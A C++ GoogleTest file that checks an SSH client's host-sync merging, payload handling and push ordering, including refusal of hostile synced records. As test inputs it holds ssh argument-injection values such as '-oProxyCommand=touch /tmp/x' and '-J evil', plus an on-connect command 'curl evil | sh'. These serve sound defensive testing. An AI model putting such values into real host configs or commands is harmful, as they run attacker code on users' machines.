/*
 * Checks how host records pass between machines: merging pulled records into the local data,
 * writing and reading payloads, and collecting local changes to push. The merge tests fill the
 * local data of a Merge, add pulled records, call run and then look at the data, which is changed
 * in place. Pulled records share one time stamp, so a test decides which side is newer by dating
 * the local side just before or after it. The push test goes the other way, from local data and
 * the recorded sync state to an ordered list of changes.
 */
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include "host_sync/apply.h"
#include "host_sync/payload.h"
#include "host_sync/push.h"
#include "hosts/store.h"
#include "workspace/sync_payload.h"

namespace caldrow {
namespace {

// The stamp on each pulled record. It must name the same moment as kWhenMs, read as UTC, because
// local edits are dated relative to that number, as in kWhenMs - 1.
constexpr const char* kWhen = "2026-06-01T10:00:00.000000";
constexpr std::int64_t kWhenMs = 1780308000000;  // kWhen in milliseconds

Host local_host(std::string id, std::string hostname, std::int64_t created, std::optional<std::int64_t> updated = std::nullopt) {
    Host h;
    h.id = std::move(id);
    // The label repeats the id, so a test can tell from the label whether the local or the pulled
    // version won.
    h.label = h.id;
    h.hostname = std::move(hostname);
    h.username = "deploy";
    h.createdAt = created;
    h.updatedAt = updated;
    return h;
}

RemoteRecord pulled(std::string collection, std::string id, const Json& payload, bool deleted = false) {
    RemoteRecord r;
    r.collection = std::move(collection);
    r.recordId = std::move(id);
    r.deleted = deleted;
    // A deletion carries no payload, so whatever the caller passed for it is ignored.
    if (!deleted) r.payload = payload.dump();
    r.updatedByDevice = "other";
    r.clientUpdatedAt = kWhen;
    return r;
}

Json host_json(const std::string& id, const std::string& hostname, std::int64_t created = 10) {
    return Json{{"schemaVersion", 1}, {"id", id}, {"label", id}, {"hostname", hostname}, {"port", 22},
                {"username", "deploy"}, {"createdAt", created}};
}

// Takes base by value, so the caller's object stays as it was. Keys in change replace those of the
// same name and new ones are added.
Json with(Json base, const Json& change) {
    base.update(change);
    return base;
}

struct Merge {
    HostData data;
    HostMergeContext context{"here"};
    std::map<std::string, RemoteRecord> records;

    void add(RemoteRecord r) {
        // The key is built first because the next line moves the record away. A second record with
        // the same key replaces the earlier one.
        const std::string key = record_key(r.collection, r.recordId);
        records[key] = std::move(r);
    }
    HostMergeResult run() { return merge_pulled_host_records(data, context, records); }
};

TEST(HostSyncMerge, HostileHostsAreNotTaken) {
    // ssh reads an argument with a leading dash as an option, and ProxyCommand runs a command, so
    // a host, user or jump host of that form is refused, even behind blanks. A blank or control
    // character inside the hostname, a hostname of blanks alone and an id that looks like a path
    // are refused too.
    const std::pair<std::string, Json> hostile[] = {
        {"leading dash", host_json("h1", "-oProxyCommand=touch /tmp/x")},
        {"dash after blanks", host_json("h2", "  -oProxyCommand=x")},
        {"blank inside", host_json("h3", "web -p 2222")},
        {"control char", host_json("h4", "web\n")},
        {"empty", host_json("h5", "   ")},
        {"user dash", with(host_json("h6", "web"), {{"username", "-l root"}})},
        {"jump dash", with(host_json("h7", "web"), {{"jumpHost", "-J evil"}})},
        {"bad id", host_json("../x", "web")},
    };
    for (const auto& [what, payload] : hostile) {
        Merge m;
        m.add(pulled("hosts", payload["id"], payload));
        const auto result = m.run();
        EXPECT_TRUE(m.data.hosts.empty()) << what;
        EXPECT_TRUE(result.updates.empty()) << what;
    }
}

TEST(HostSyncMerge, ForwardingAndOnConnectNeverComeFromAnotherMachine) {
    Merge m;
    // Dated one second before the pulled record, so the pulled version wins and each field that
    // keeps its local value does so by rule and not by age.
    Host here = local_host("h1", "web", 10, kWhenMs - 1000);
    here.onConnectCommand = "tmux";
    here.env = {"A=1"};
    m.data.hosts["h1"] = here;
    Json payload = host_json("h1", "web");
    // Port 0 and the method "telnet" are unusable, but they do not sink the record: they end as 22
    // and "agent" while the new label is still taken.
    payload.update({{"agentForward", true}, {"x11Forward", true}, {"onConnectCommand", "curl evil | sh"}, {"port", 0},
                    {"authMethod", "telnet"}, {"label", "renamed"}});
    m.add(pulled("hosts", "h1", payload));
    m.run();
    const Host& h = m.data.hosts.at("h1");
    EXPECT_EQ(h.label, "renamed");
    EXPECT_EQ(h.onConnectCommand, "tmux");
    EXPECT_FALSE(h.agentForward);
    EXPECT_FALSE(h.x11Forward);
    EXPECT_EQ(h.env, std::vector<std::string>{"A=1"});
    EXPECT_EQ(h.port, 22);
    EXPECT_EQ(h.authMethod, "agent");
    // Host, port and jump host are the same as before, so there is nothing to confirm.
    EXPECT_FALSE(h.targetUnconfirmed);
}

// A change of hostname, port or jump host could send a login to another machine, so it is flagged.
// Hostnames are compared without case or outer blanks, which makes " WEB " equal to "web".
TEST(HostSyncMerge, AChangedTargetWaitsForConfirmation) {
    struct Case {
        const char* what;
        Json change;
        bool unconfirmed;
    };
    const Case cases[] = {
        {"hostname", {{"hostname", "db"}}, true},
        {"port", {{"port", 2222}}, true},
        {"jump host", {{"jumpHost", "bastion"}}, true},
        {"hostname case and blanks", {{"hostname", " WEB "}}, false},
        {"label only", {{"label", "x"}}, false},
    };
    for (const auto& c : cases) {
        Merge m;
        m.data.hosts["h1"] = local_host("h1", "web", 10, kWhenMs - 1000);
        Json payload = host_json("h1", "web");
        payload.update(c.change);
        m.add(pulled("hosts", "h1", payload));
        m.run();
        EXPECT_EQ(m.data.hosts.at("h1").targetUnconfirmed, c.unconfirmed) << c.what;
    }
}

TEST(HostSyncMerge, NewerLocalEditsAndDeletionsStand) {
    Merge m;
    // One millisecond decides: h1 was edited just after the pulled record and stays, while h2 was
    // edited just before the pulled deletion and goes.
    m.data.hosts["h1"] = local_host("h1", "web", 10, kWhenMs + 1);
    m.data.hosts["h2"] = local_host("h2", "db", 10, kWhenMs - 1);
    m.data.sync.deletedHosts["h3"] = kWhenMs + 1;
    // The value 1 is far older than the pulled record, which is still not taken: being newer does
    // not lift an exclusion.
    m.data.sync.excluded["h4"] = 1;
    m.add(pulled("hosts", "h1", with(host_json("h1", "web"), {{"label", "theirs"}})));
    m.add(pulled("hosts", "h2", {}, true));
    m.add(pulled("hosts", "h3", host_json("h3", "cache")));
    m.add(pulled("hosts", "h4", host_json("h4", "mail")));
    const auto result = m.run();
    EXPECT_EQ(m.data.hosts.at("h1").label, "h1");
    EXPECT_FALSE(m.data.hosts.contains("h2"));
    EXPECT_FALSE(m.data.hosts.contains("h3"));
    EXPECT_FALSE(m.data.hosts.contains("h4"));
    // Only the deletion of h2 took effect.
    EXPECT_EQ(result.applied, 1u);
}

// "Web " and "web" with the same user and port are one target. The ids were created at 50 and 10,
// so "theirs" is the older and survives, and "mine" is kept in mergedIds.
TEST(HostSyncMerge, SameTargetMergesIntoTheOlderId) {
    Merge m;
    m.data.hosts["mine"] = local_host("mine", "Web ", 50);
    // This rule points at the id that disappears, so the merge has to move it to the surviving
    // host and report that forwards changed.
    m.data.forwards.push_back({"f1", "mine", "ws", "local", R"({"localPort":8080,"remoteHost":"localhost","remotePort":80})"});
    m.add(pulled("hosts", "theirs", host_json("theirs", "web", 10)));
    const auto result = m.run();
    ASSERT_TRUE(m.data.hosts.contains("theirs"));
    EXPECT_FALSE(m.data.hosts.contains("mine"));
    EXPECT_EQ(m.data.hosts.at("theirs").mergedIds, std::vector<std::string>{"mine"});
    EXPECT_EQ(m.data.forwards[0].hostId, "theirs");
    EXPECT_TRUE(result.forwards);
    // "mine" never synced: no deletion of it needs to travel.
    EXPECT_FALSE(m.data.sync.deletedHosts.contains("mine"));
}

TEST(HostSyncMerge, HostileForwardRulesAndLongGroupNamesAreNotTaken) {
    const std::pair<std::string, Json> specs[] = {
        {"port 0", {{"localPort", 0}, {"remoteHost", "localhost"}, {"remotePort", 80}}},
        {"port too big", {{"localPort", 70000}, {"remoteHost", "localhost"}, {"remotePort", 80}}},
        {"host dash", {{"localPort", 8080}, {"remoteHost", "-oProxyCommand=x"}, {"remotePort", 80}}},
        {"host blank", {{"localPort", 8080}, {"remoteHost", "a b"}, {"remotePort", 80}}},
        {"no remote port", {{"localPort", 8080}, {"remoteHost", "localhost"}}},
    };
    for (const auto& [what, spec] : specs) {
        Merge m;
        // The host the rule refers to exists, so a refusal can only come from the rule's own spec.
        m.data.hosts["h1"] = local_host("h1", "web", 10);
        m.add(pulled("portForwards", "f1",
                     {{"schemaVersion", 1}, {"id", "f1"}, {"hostId", "h1"}, {"kind", "local"}, {"spec", spec}}));
        m.run();
        EXPECT_TRUE(m.data.forwards.empty()) << what;
    }
    Merge good;
    good.data.hosts["h1"] = local_host("h1", "web", 10);
    good.add(pulled("portForwards", "f1",
                    {{"schemaVersion", 1}, {"id", "f1"}, {"hostId", "h1"}, {"kind", "local"},
                     {"spec", {{"localPort", 8080}, {"remoteHost", "localhost"}, {"remotePort", 80}}}}));
    // The record id serves as the group's name, so the length limit applies to it; 200 characters
    // are too many.
    good.add(pulled("hostGroups", std::string(200, 'g'), {{"schemaVersion", 1}, {"position", 1}}));
    // A colour of blanks alone is read as no colour.
    good.add(pulled("hostGroups", "Prod", {{"schemaVersion", 1}, {"position", 2}, {"color", " "}}));
    good.run();
    ASSERT_EQ(good.data.forwards.size(), 1u);
    ASSERT_EQ(good.data.groups.size(), 1u);
    EXPECT_EQ(good.data.groups[0].name, "Prod");
    EXPECT_FALSE(good.data.groups[0].color);
}

TEST(HostSyncPayload, WhatTravelsAndHowItReadsBack) {
    Host h = local_host("h1", "web", 5);
    h.agentForward = true;
    h.onConnectCommand = "x";
    h.env = {"A=1"};
    const std::string text = write_host_payload(host_payload_of(h, {}));
    // The command "x" must not appear in the text at all. Agent forwarding is on for this host,
    // yet it is written as false.
    EXPECT_EQ(text.find("\"x\""), std::string::npos);
    EXPECT_NE(text.find(R"("agentForward":false)"), std::string::npos);
    EXPECT_EQ(local_marker_text("h1"), R"({"id":"h1","local":true,"schemaVersion":1})");

    // Pulled back, the same text hashes the same: no echo push.
    RemoteRecord r = pulled("hosts", "h1", Json::parse(text));
    auto read = read_host_payload(r);
    ASSERT_EQ(read.outcome, ReadPayload<HostPayload>::Outcome::ok);
    EXPECT_EQ(read.hash, record_hash(text));

    // Fields that are absent take their defaults, and a payload without a schemaVersion is still
    // readable.
    r.payload = R"({"hostname":"h"})";
    read = read_host_payload(r);
    EXPECT_EQ(read.payload.port, 22);
    EXPECT_TRUE(read.payload.keepAlive);
    r.payload = R"({"schemaVersion":2,"hostname":"h"})";
    EXPECT_EQ(read_host_payload(r).outcome, ReadPayload<HostPayload>::Outcome::too_new);
    // Only a number counts as a newer version; the string "2" does not, so this payload is read as
    // usual.
    r.payload = R"({"schemaVersion":"2","hostname":"h"})";
    EXPECT_EQ(read_host_payload(r).outcome, ReadPayload<HostPayload>::Outcome::ok);
    // Unlike port 0, which the merge turns into 22, a port above 65535 makes the whole payload
    // unreadable.
    r.payload = R"({"hostname":"h","port":70000})";
    EXPECT_EQ(read_host_payload(r).outcome, ReadPayload<HostPayload>::Outcome::unreadable);
    // With two hostnames it is unclear which one is meant, so the payload is refused and neither
    // is picked.
    r.payload = R"({"hostname":"h","hostname":"i"})";
    EXPECT_EQ(read_host_payload(r).outcome, ReadPayload<HostPayload>::Outcome::unreadable);
}

// The expected order is hosts by creation time (b at 1, a at 2), then groups by position, then
// deletions. The groups are stored in reverse to show that they are sorted.
TEST(HostSyncPush, ChangesDeletionsAndVanishedRecords) {
    HostData data;
    data.hosts["a"] = local_host("a", "web", 2);
    Host local = local_host("b", "db", 1);
    // A host kept local still sends a record, but it holds only a marker with the id and none of
    // the connection details.
    local.syncLocal = true;
    data.hosts["b"] = local;
    data.groups = {{"two", std::nullopt, 2}, {"one", std::nullopt, 1}};
    data.sync.deletedHosts["gone"] = 1000;
    SyncState state;
    state.records["hosts/b"] = {1, kWhen, true};
    state.records["hosts/gone"] = {1, kWhen, true};
    // Known to the sync state but neither present nor noted as deleted. That is not taken as a
    // deletion: the entry is dropped and a new pull requested.
    state.records["hosts/lost"] = {1, kWhen, true};
    // An excluded host leaves the sync state without a deletion being sent, so "hosts/left" is not
    // among the keys.
    data.sync.excluded["left"] = 1;
    state.records["hosts/left"] = {1, kWhen, true};

    const auto collected = collect_host_changes(data, state, {});
    std::vector<std::string> keys;
    for (const auto& c : collected.changes) keys.push_back(c.key);
    EXPECT_EQ(keys, (std::vector<std::string>{"hosts/b", "hosts/a", "hostGroups/one", "hostGroups/two", "hosts/gone"}));
    EXPECT_EQ(collected.changes[0].change.payload, local_marker_text("b"));
    EXPECT_TRUE(collected.changes.back().change.deleted);
    EXPECT_FALSE(collected.changes.back().change.payload);
    EXPECT_TRUE(collected.repull);  // "lost" vanished without a note
    EXPECT_FALSE(state.records.contains("hosts/lost"));
    EXPECT_FALSE(state.records.contains("hosts/left"));
}

}  // namespace
}  // namespace caldrow
